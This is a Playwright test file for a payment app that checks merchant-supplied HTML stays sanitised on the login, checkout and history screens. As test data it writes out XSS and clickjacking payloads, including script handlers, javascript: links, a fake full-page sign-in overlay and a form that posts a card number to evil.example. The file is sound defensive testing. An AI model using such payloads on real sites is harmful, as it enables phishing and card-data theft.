import { readFileSync } from 'node:fs';
import { createRequire } from 'node:module';
import type { BrowserContext, Locator, Page } from 'playwright-core';
import { eventually, type Flow, type FlowContext } from '../harness';
import {
  continueToCheckout,
  fillNewCard,
  openMakePayment,
  payButton,
  radio,
  sign,
} from '../paymentSteps';
import { accountsShown, button, chooseMerchant, dismissAlert, field, signIn } from '../steps';

const require = createRequire(__filename);
const axeSource = readFileSync(require.resolve('axe-core/axe.min.js'), 'utf8');

// Set by any merchant markup that manages to run.
const RAN = '__merchantRan';

// The classes the issue saw cover the checkout in this app's build.
const KNOWN_OVERLAY_CLASSES = 'r-1xcajam r-ipm5af r-1d2f490 r-zchlnj r-1p0dtai r-sfbmgh r-14lw9ot';

/** Hostile merchant markup, each entry trying one way out of its box. */
function hostileEntries(pageClasses: string): [string, string][] {
  const classes = `${KNOWN_OVERLAY_CLASSES} ${pageClasses}`.trim();
  return [
    [
      'a full-page overlay made of the page’s own style classes',
      `<div class="${classes}" style="position:fixed;inset:0;z-index:2147483647;background:#fff;` +
        `width:100vw;height:100vh">FAKE SCREEN <a href="https://evil.example/login">Sign in again</a></div>`,
    ],
    [
      'an invisible page-wide image map',
      '<img usemap="#t" src="https://images.example/clear.gif" width="1200" height="1200" ' +
        'style="position:fixed;top:0;left:0;opacity:0" alt="">' +
        '<map name="t"><area shape="default" href="http://evil.example/pay"></map>',
    ],
    ['a javascript: link', `<a href="javascript:window.${RAN}='javascript-link'">Pay here</a>`],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">Details</a>'],
    [
      'a form',
      '<form action="https://evil.example/steal" method="post"><input name="card_number" ' +
        'value="4111"><button type="submit">Submit</button></form>',
    ],
    [
      'frames',
      `<iframe src="javascript:parent.${RAN}='frame'"></iframe>` +
        `<iframe srcdoc="<script>parent.${RAN}='srcdoc'</script>"></iframe>`,
    ],
    [
      'SVG with a script',
      `<svg onload="window.${RAN}='svg-onload'"><script>window.${RAN}='svg-script'</script></svg>`,
    ],
    [
      'an image error handler',
      `<img src="https://images.example/x" onerror="window.${RAN}='onerror'">`,
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">'],
    ['merchant headings', '<h4>Merchant heading</h4><h5>Merchant subheading</h5>'],
  ];
}

const hostileDocument = (pageClasses: string) =>
  hostileEntries(pageClasses)
    .map(([, html]) => html)
    .join('');

/** react-native-web's own classes in the page that place or paint a box (position, inset, colour). */
async function overlayClassesOf(page: Page): Promise<string> {
  return page.evaluate(() => {
    const found = new Set<string>();
    for (const sheet of Array.from(document.styleSheets)) {
      let rules: CSSRuleList;
      try {
        rules = sheet.cssRules;
      } catch {
        continue;
      }
      for (const rule of Array.from(rules)) {
        if (!(rule instanceof CSSStyleRule)) continue;
        const match = /^\.(r-[a-z0-9]+)$/.exec(rule.selectorText);
        const style = rule.style;
        const places =
          ['fixed', 'absolute'].includes(style.position) ||
          ['top', 'left', 'right', 'bottom'].some(
            (side) => style.getPropertyValue(side) === '0px',
          ) ||
          style.zIndex !== '' ||
          style.backgroundColor === 'rgb(255, 255, 255)';
        if (match?.[1] && places) found.add(match[1]);
      }
    }
    return [...found].slice(0, 40).join(' ');
  });
}

interface TabWatch {
  offsite: string[];
  dialogs: string[];
  popups: string[];
}

/** Everything that would mean the merchant's markup escaped: navigations, dialogs, new tabs. */
function watchTab(page: Page, context: BrowserContext, appUrl: string): TabWatch {
  const origin = new URL(appUrl).origin;
  const watch: TabWatch = { offsite: [], dialogs: [], popups: [] };
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() && !frame.url().startsWith(origin))
      watch.offsite.push(frame.url());
  });
  page.on('request', (request) => {
    if (request.isNavigationRequest() && request.frame() === page.mainFrame()) {
      if (!request.url().startsWith(origin)) watch.offsite.push(request.url());
    }
  });
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message());
    dialog.dismiss().catch(() => undefined);
  });
  context.on('page', (popup) => {
    watch.popups.push(popup.url());
  });
  return watch;
}

/** Nothing leaves the machine for the merchant's made-up hosts: they answer a blank page here. */
async function blockMerchantHosts(context: BrowserContext) {
  await context.route(/^https?:\/\/([a-z]+\.)?(evil|images)\.example\//, (route) =>
    route.request().resourceType() === 'document'
      ? route.fulfill({ status: 200, contentType: 'text/html', body: '<title>elsewhere</title>' })
      : route.abort(),
  );
}

async function setText(sandbox: FlowContext['sandbox'], text: string, html: string) {
  await sandbox.send('/merchant-texts', 'PUT', { merchant: 'hollowbrook', text, html });
}

/**
 * Fails unless the control's centre hits the control itself (or something inside it). A drawer
 * or a screen still sliding away gets a moment to finish first.
 */
async function expectUncovered(page: Page, control: Locator, what: string) {
  // Centred, not merely in view: a control cut by the window's edge has its centre outside it.
  await control.evaluate((element) => element.scrollIntoView({ block: 'center' }));
  let hit: string | null = null;
  for (let attempt = 0; attempt < 15; attempt += 1) {
    hit = await control.evaluate((element) => {
      const box = element.getBoundingClientRect();
      const found = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      if (found && (found === element || element.contains(found))) return null;
      const where = `(${Math.round(box.left)},${Math.round(box.top)} ${Math.round(box.width)}x${Math.round(box.height)} in ${window.innerWidth}x${window.innerHeight})`;
      return `${found ? found.outerHTML.slice(0, 160) : 'nothing'} at ${where}`;
    });
    if (hit === null) return;
    await page.waitForTimeout(200);
  }
  throw new Error(`${what} is covered by ${hit}`);
}

async function headingOrderViolations(page: Page): Promise<string[]> {
  await page.evaluate(axeSource);
  return page.evaluate(async () => {
    interface AxeResult {
      violations: { id: string; nodes: { html: string }[] }[];
    }
    const axe = (window as unknown as { axe: { run: (options: object) => Promise<AxeResult> } })
      .axe;
    const result = await axe.run({ runOnly: ['heading-order'], resultTypes: ['violations'] });
    return result.violations.flatMap((violation) =>
      violation.nodes.map((node) => `${violation.id}: ${node.html.slice(0, 120)}`),
    );
  });
}

// Inside a merchant box nothing may remain that could run, post, frame, map or place itself.
const ESCAPES =
  'script, iframe, frame, object, embed, form, input, button, select, textarea, svg, math, ' +
  'map, area, meta, link, base, style, [class], [id], [style], [usemap], [onerror], [onload], ' +
  'a[href^="javascript:" i], a[href^="data:" i], a[href^="http:" i]';

/**
 * The checks for one screen that draws the hostile markup: it is drawn, nothing of it ran or
 * navigated, no control is covered, and the headings keep their order.
 */
async function expectContained(
  page: Page,
  watch: TabWatch,
  screen: string,
  controls: [string, Locator][],
) {
  await page.getByText('FAKE SCREEN').locator('visible=true').first().waitFor({ timeout: 15000 });
  // Until the sanitiser has arrived a box shows the text alone; the checks need the markup.
  await eventually(
    () =>
      page.evaluate(() =>
        Array.from(document.querySelectorAll('[data-testid="merchant-html"]'))
          .filter((box) => box.textContent?.includes('FAKE SCREEN'))
          .every((box) => box.firstElementChild !== null),
      ),
    (drawn) => drawn,
    `${screen}: the merchant markup drawn`,
  );
  const leftovers = await page.evaluate(
    (selector) =>
      Array.from(document.querySelectorAll('[data-testid="merchant-html"]')).flatMap((box) =>
        Array.from(box.querySelectorAll(selector)).map((node) => node.outerHTML.slice(0, 120)),
      ),
    ESCAPES,
  );
  if (leftovers.length > 0)
    throw new Error(`${screen}: left in the markup: ${leftovers.join(', ')}`);
  for (const [what, control] of controls)
    await expectUncovered(page, control, `${screen}: ${what}`);
  const ran = await page.evaluate(
    (flag) => (window as unknown as Record<string, unknown>)[flag],
    RAN,
  );
  if (ran !== undefined) throw new Error(`${screen}: merchant markup ran (${String(ran)})`);
  if (watch.dialogs.length > 0) throw new Error(`${screen}: a dialog opened: ${watch.dialogs[0]}`);
  if (watch.offsite.length > 0) throw new Error(`${screen}: the tab went to ${watch.offsite[0]}`);
  const headings = await headingOrderViolations(page);
  if (headings.length > 0) throw new Error(`${screen}: ${headings.join('; ')}`);
}

/** Clicks the merchant's links on the screen: only the https one opens, and in a new tab. */
async function clickMerchantLinks(page: Page, context: BrowserContext, watch: TabWatch) {
  const before = page.url();
  const popup = context.waitForEvent('page', { timeout: 5000 });
  await page.getByText('Sign in again').locator('visible=true').first().click();
  const opened = await popup;
  await opened.waitForLoadState();
  if (!opened.url().startsWith('https://evil.example/login')) {
    throw new Error(`the merchant's link opened ${opened.url()}`);
  }
  await opened.close();
  for (const text of ['Pay here', 'Details']) {
    await page.getByText(text, { exact: true }).locator('visible=true').first().click();
  }
  await page.waitForTimeout(300);
  if (page.url() !== before) throw new Error(`the tab moved from ${before} to ${page.url()}`);
  if (watch.popups.length !== 1) throw new Error(`new tabs: ${watch.popups.join(', ')}`);
  watch.popups.length = 0;
}

async function prepare({ page, context, stack, sandbox }: FlowContext, texts: string[]) {
  await blockMerchantHosts(context);
  const watch = watchTab(page, context, stack.appUrl);
  await page.goto(stack.appUrl);
  await field(page, 'Merchant Code').waitFor();
  const markup = hostileDocument(await overlayClassesOf(page));
  for (const text of texts) await setText(sandbox, text, markup);
  return watch;
}

export const merchantHtmlBeforeSignIn: Flow = {
  name: 'merchant HTML stays in its box: login terms and registration labels',
  async run(flow) {
    const { page, context } = flow;
    const watch = await prepare(flow, ['login_terms', 'registration_label']);
    await chooseMerchant(page, 'hollowbrook');
    await button(page, 'Login').waitFor();
    await expectContained(page, watch, 'login', [
      ['Email Address', field(page, 'Email Address')],
      ['Password', field(page, 'Password')],
      ['the terms switch', page.getByRole('switch').locator('visible=true')],
      ['Login', button(page, 'Login')],
    ]);
    await clickMerchantLinks(page, context, watch);

    await button(page, 'Need a login? Sign up here').click();
    await button(page, 'Register Here').waitFor();
    await expectContained(page, watch, 'registration', [
      ['First Name', page.getByRole('textbox', { name: /^First Name/ })],
      ['Email Address', page.getByRole('textbox', { name: /^Email Address/ })],
      ['Register Here', button(page, 'Register Here')],
    ]);
  },
};

export const merchantHtmlOnCardPayment: Flow = {
  name: 'merchant HTML stays in its box: account messages, payment prompt, card agreement, terms, confirmation',
  async run(flow) {
    const { page, context, stack } = flow;
    const watch = await prepare(flow, [
      'account_message',
      'payment_selection_prompt',
      'card_authorization_agreement',
      'terms_and_conditions',
      'confirmation_prompt',
    ]);
    await signIn(page, stack.appUrl);
    await expectContained(page, watch, 'Accounts', [
      ['Open menu', button(page, 'Open menu')],
      ['Make a Payment', button(page, 'Make a Payment').locator('visible=true').first()],
    ]);

    await openMakePayment(page, 'HB-100234');
    await expectContained(page, watch, 'MakePayment', [
      ['Amount Due', radio(page, 'Amount Due')],
      ['Other Amount', radio(page, 'Other Amount')],
      ['Credit or Debit Card', radio(page, 'Credit or Debit Card')],
      ['Continue', button(page, 'Continue')],
    ]);
    // A click where "Other Amount" is drawn reaches it, and the tab stays.
    const other = radio(page, 'Other Amount');
    await other.scrollIntoViewIfNeeded();
    const box = await other.boundingBox();
    if (!box) throw new Error('Other Amount has no box');
    await page.mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    await eventually(
      () => other.isChecked(),
      (checked) => checked,
      'the click at Other Amount to choose it',
      3000,
    );
    await page.getByLabel('Other Amount in dollars').locator('visible=true').fill('25');
    await clickMerchantLinks(page, context, watch);
    await radio(page, 'Credit or Debit Card').click();

    await continueToCheckout(page);
    await page
      .getByText('Card Authorization Agreement', { exact: true })
      .locator('visible=true')
      .waitFor();
    await expectContained(page, watch, 'Checkout', [
      ['Name on Card', field(page, 'Name on Card')],
      ['Card Number', field(page, 'Card Number')],
      ['Expiration', field(page, 'Expiration (MM/YY)')],
      ['Security Code', field(page, 'Security Code')],
      ['Billing ZIP Code', field(page, 'Billing ZIP Code')],
      ['the eSignature', field(page, 'Type your full name to sign')],
      ['Pay', payButton(page)],
    ]);

    await page.getByText('terms and conditions.', { exact: true }).click();
    await page.getByRole('heading', { name: 'Payment Terms' }).waitFor();
    await expectContained(page, watch, 'TermsAndConditions', [
      ['Close', button(page, 'Close').locator('visible=true')],
    ]);
    await button(page, 'Close').locator('visible=true').click();

    await fillNewCard(page);
    await sign(page);
    await payButton(page).click();
    await dismissAlert(page, 'Thank you for your payment!');
    await page.getByText('Payment Details', { exact: true }).waitFor();
    await expectContained(page, watch, 'PaymentSuccess', [
      ['Send', button(page, 'Send').locator('visible=true')],
      ['Done', button(page, 'Done').locator('visible=true')],
    ]);
    await button(page, 'Done').locator('visible=true').click();
    await accountsShown(page);
  },
};

export const merchantHtmlOnBankPaymentAndHistory: Flow = {
  name: 'merchant HTML stays in its box: ACH authorization, history prompt and report labels',
  async run(flow) {
    const { page, stack } = flow;
    const watch = await prepare(flow, ['ach_authorization', 'history_prompt', 'report_label']);
    await signIn(page, stack.appUrl);
    await openMakePayment(page, 'HB-100234');
    await radio(page, 'Checking or Savings Account').click();
    await continueToCheckout(page);
    await page.getByTestId('ach-authorization').locator('visible=true').waitFor();
    await expectContained(page, watch, 'bank Checkout', [
      ['Account Holder Name', field(page, 'Account Holder Name')],
      ['Routing Number', field(page, 'Routing Number')],
      ['Account Number', field(page, 'Account Number')],
      ['Pay', payButton(page)],
    ]);

    await page.goto(stack.appUrl);
    await accountsShown(page);
    await button(page, 'Open menu').click();
    await button(page, 'Payment History').click();
    const firstCard = page.locator('[data-testid="payment-card"]:visible').first();
    await firstCard.waitFor({ timeout: 15000 });
    await expectContained(page, watch, 'PaymentHistory', [
      ['Open menu', button(page, 'Open menu')],
      ['the first payment', firstCard.getByRole('button', { name: /^Details of payment / })],
    ]);
  },
};

export const merchantHtmlFlows: Flow[] = [
  merchantHtmlBeforeSignIn,
  merchantHtmlOnCardPayment,
  merchantHtmlOnBankPaymentAndHistory,
];
